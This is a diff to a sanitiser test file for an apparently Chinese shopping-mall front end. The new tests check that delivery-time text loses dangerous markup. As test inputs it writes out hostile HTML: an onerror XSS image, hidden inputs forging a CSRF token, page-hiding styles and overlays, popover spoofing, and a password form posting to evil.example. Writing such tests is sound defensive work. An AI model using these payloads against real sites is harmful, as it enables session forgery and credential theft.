@@ -1,5 +1,5 @@
 import { afterEach, describe, expect, it } from 'vitest'
-import { fillImgHost, isAllowedLink, sanitizeDefault, sanitizeFragment } from './fragments'
+import { fillImgHost, isAllowedLink, sanitizeInline, sanitizeFragment } from './fragments'
 
 const HOST = 'https://img.mall.example.com/catalogue/'
 
@@ -119,8 +119,34 @@ describe('fragment sanitiser', () => {
     expect(isAllowedLink(link, host)).toBe(allowed)
   })
 
-  it('sanitises the delivery-time text with the default list alone: a link is dropped there', async () => {
-    const clean = await sanitizeDefault(`现货<b>次日</b>达<img src=x onerror="window.__xss=1"><link rel="stylesheet" href="${HOST}x.css">`)
-    expect(clean).toBe('现货<b>次日</b>达<img src="x">')
+  it('keeps the delivery-time text\'s inline markup and drops a link there', async () => {
+    const clean = await sanitizeInline(`现货<b>次日</b>达<span style="color: red">3</span><img src=x onerror="window.__xss=1"><link rel="stylesheet" href="${HOST}x.css">`)
+    expect(clean).toBe('现货<b>次日</b>达<span style="color: red">3</span><img src="x">')
+  })
+
+  it('lets no delivery-time text forge a session field, restyle, cover or leave the client', async () => {
+    const hostile = [
+      '<input type="hidden" id="companyId" value="999"><input type="hidden" id="headerCSRF" name="pmToken" value="forged">',
+      '<style>body{display:none}</style>',
+      '<span style="position:fixed;inset:0;z-index:99999">假页面</span>',
+      '<form action="https://evil.example/p"><input type="password"><button>提交</button></form>',
+      '<img name="mmallShell" id="dd" src="x">',
+      '<button popovertarget="p">看</button><div popover id="p">假页面</div>',
+    ].join('')
+    const holder = document.createElement('div')
+    holder.innerHTML = await sanitizeInline(hostile)
+    expect(holder.querySelector('input, form, button, style, [popover], [style*="position"]')).toBeNull()
+    for (const named of Array.from(holder.querySelectorAll('[id], [name]'))) {
+      expect(named.id === '' || named.id.startsWith('user-content-')).toBe(true)
+      expect(named.getAttribute('name') === null || named.getAttribute('name')!.startsWith('user-content-')).toBe(true)
+    }
+  })
+
+  it('raises nothing of a fragment into the top layer, where its box could not contain it', async () => {
+    const clean = await sanitizeFragment('<button popovertarget="p" command="show-modal" commandfor="d">看</button><div popover id="p">假页面</div><dialog id="d">假</dialog>', HOST)
+    const holder = document.createElement('div')
+    holder.innerHTML = clean
+    expect(holder.querySelector('[popover], [popovertarget], [command], [commandfor], dialog')).toBeNull()
+    expect(holder.textContent).toContain('假页面')
   })
 })
